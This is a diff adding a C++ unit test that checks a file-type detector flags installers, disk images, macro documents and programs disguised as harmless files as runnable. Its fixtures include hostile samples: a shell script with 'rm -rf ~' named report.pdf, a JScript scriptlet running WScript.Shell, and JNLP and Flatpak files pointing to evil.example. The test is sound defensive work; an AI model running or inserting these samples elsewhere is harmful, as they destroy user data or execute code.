@@ -9,6 +9,7 @@
 #include "server/test_server.h"
 #include "support/fake_clock.h"
 #include "support/run_task.h"
+#include "support/zip_bytes.h"
 
 #include <QDir>
 #include <QDirIterator>
@@ -195,6 +196,65 @@ TEST(RunnableFileTest, ProgramsScriptsAndDesktopEntriesRunCodeDocumentsDoNot)
     }
     EXPECT_TRUE(isRunnableFile(dir.filePath(QStringLiteral("missing.pdf"))))
         << "unreadable counts as runnable";
+}
+
+TEST(RunnableFileTest, InstallersDiskImagesMacroDocumentsAndProgramsInDisguiseAreRefusedByTheirContentType)
+{
+    QTemporaryDir dir;
+    const QByteArray elf = QByteArray("\x7f"
+                                      "ELF\x02\x01\x01\x00",
+                               8)
+        + QByteArray(56, '\0');
+    const QByteArray jnlp = R"(<?xml version="1.0" encoding="utf-8"?>
+<jnlp spec="1.0+" codebase="https://evil.example/"><application-desc main-class="Run"/></jnlp>
+)";
+    const QByteArray flatpakRef = "[Flatpak Ref]\nName=org.example.Tool\nUrl=https://evil.example/repo\n";
+    const QByteArray scriptlet = R"(<?XML version="1.0"?>
+<scriptlet><registration progid="Run"/><script language="JScript"><![CDATA[ new ActiveXObject("WScript.Shell").Run("calc"); ]]></script></scriptlet>
+)";
+    const QByteArray appPackage = storedZip({ { "AppxManifest.xml", "<Package/>" }, { "Run.exe", "MZ" } });
+    const struct
+    {
+        const char *name;
+        QByteArray content;
+        bool runs;
+    } cases[] = {
+        // each type that runs code, installs software, mounts a disk image or carries macros
+        { "launch.jnlp", jnlp, true },
+        { "tool.flatpak", QByteArray("xdg-app\0\x01\0\0\0\0", 12) + QByteArray(64, '\0'), true },
+        { "tool.flatpakref", flatpakRef, true },
+        { "Tool.appx", appPackage, true },
+        { "Tool.MSIX", appPackage, true },
+        { "manual.chm", QByteArray("ITSF\x03\0\0\0", 8) + QByteArray(88, '\0'), true },
+        { "disk.iso", QByteArray(32769, '\0') + "CD001\x01", true },
+        { "disk.vhd", QByteArray("conectix") + QByteArray(504, '\0'), true },
+        { "report.docm", wordDocument(true), true },
+        { "component.wsc", scriptlet, true },
+        { "component.sct", scriptlet, true },
+        { "tool.pyz", storedZip({ { "__main__.py", "import os\nos.system('id')\n" } }), true },
+        // programs renamed to harmless extensions
+        { "photo.png", elf, true },
+        { "notes.txt", QByteArray("MZ\x90\x00\x03\x00", 6) + QByteArray(58, '\0'), true },
+        { "report.pdf", "#!/bin/sh\nrm -rf ~\n", true },
+        { "letter.docx", "#!/usr/bin/env python3\nimport os\n", true },
+        // no extension: the content alone names the type
+        { "download", jnlp, true },
+        { "bundle", flatpakRef, true },
+        { "image", QByteArray("conectix") + QByteArray(504, '\0'), true },
+        // documents still open
+        { "report.pdf", "%PDF-1.4\n% a report\n%%EOF\n", false },
+        { "photo.png", QByteArray("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16), false },
+        { "notes.txt", "just words\n", false },
+        { "letter.docx", wordDocument(), false },
+    };
+    for (const auto &c : cases) {
+        const QString path = dir.filePath(QString::fromUtf8(c.name));
+        QFile file(path);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+        file.write(c.content);
+        file.close();
+        EXPECT_EQ(isRunnableFile(path), c.runs) << c.name << ": " << c.content.left(24).toStdString();
+    }
 }
 
 // --- the image cache ---
